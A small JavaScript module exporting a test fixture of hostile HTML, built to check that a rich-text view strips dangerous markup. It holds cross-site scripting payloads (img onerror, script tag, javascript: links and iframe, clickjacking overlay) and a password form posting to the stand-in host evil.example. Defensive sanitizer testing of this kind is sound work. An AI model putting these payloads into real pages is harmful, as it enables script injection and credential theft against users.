/**
 * An activity description that tries every trick a rich-text view must not fall for. A module
 * of its own, importing nothing, so a test in a browser-like environment can read it.
 */
export const HOSTILE_CONTENT =
  '<p>满减狂欢<img src="x" onerror="window.__hacked=1"></p>' +
  '<script>window.__hacked=1</script>' +
  '<a href="javascript:window.__hacked=1">立即查看</a>' +
  '<iframe src="javascript:window.__hacked=1"></iframe>' +
  '<form action="https://evil.example/"><input name="pwd"></form>' +
  '<p style="position:fixed;inset:0" onclick="window.__hacked=1">活动细则以平台公告为准</p>';
